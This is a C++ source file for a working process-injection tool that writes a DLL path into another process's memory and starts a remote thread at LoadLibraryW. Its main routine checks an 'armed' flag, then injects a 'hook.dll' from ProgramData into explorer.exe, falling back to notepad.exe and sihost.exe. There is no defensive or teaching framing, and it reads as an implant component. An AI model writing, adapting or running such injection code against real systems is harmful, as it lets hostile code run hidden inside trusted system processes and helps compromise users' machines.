// Loads a library into another process by starting a remote thread at
// LoadLibraryW with the library's path written into the target.
#include "heron.hpp"

#include <filesystem>
#include <vector>

namespace {

bool inject(DWORD pid, const std::filesystem::path& library) {
  heron::handle process(OpenProcess(PROCESS_CREATE_THREAD | PROCESS_QUERY_INFORMATION |
                                        PROCESS_VM_OPERATION | PROCESS_VM_WRITE | PROCESS_VM_READ,
                                    FALSE, pid));
  if (!process) return false;
  const std::wstring path = library.wstring();
  const SIZE_T bytes = (path.size() + 1) * sizeof(wchar_t);
  void* remote = VirtualAllocEx(process.get(), nullptr, bytes, MEM_COMMIT | MEM_RESERVE, PAGE_READWRITE);
  if (!remote) return false;
  auto release = [&] { VirtualFreeEx(process.get(), remote, 0, MEM_RELEASE); };
  if (!WriteProcessMemory(process.get(), remote, path.c_str(), bytes, nullptr)) {
    release();
    return false;
  }
  auto load = reinterpret_cast<LPTHREAD_START_ROUTINE>(
      reinterpret_cast<void*>(GetProcAddress(GetModuleHandleW(L"kernel32.dll"), "LoadLibraryW")));
  heron::handle thread(CreateRemoteThread(process.get(), nullptr, 0, load, remote, 0, nullptr));
  if (!thread) {
    release();
    return false;
  }
  WaitForSingleObject(thread.get(), 5000);
  release();
  return true;
}

}  // namespace

int wmain(int argc, wchar_t** argv) {
  if (!heron::armed()) return 0;
  const std::wstring target = argc > 1 ? argv[1] : L"explorer.exe";
  std::filesystem::path library = argc > 2 ? argv[2] : L"C:\\ProgramData\\heron\\hook.dll";
  for (const wchar_t* candidate : {target.c_str(), L"notepad.exe", L"sihost.exe"}) {
    if (auto pid = heron::find_process(candidate); pid && inject(*pid, library)) return 0;
  }
  return 1;
}
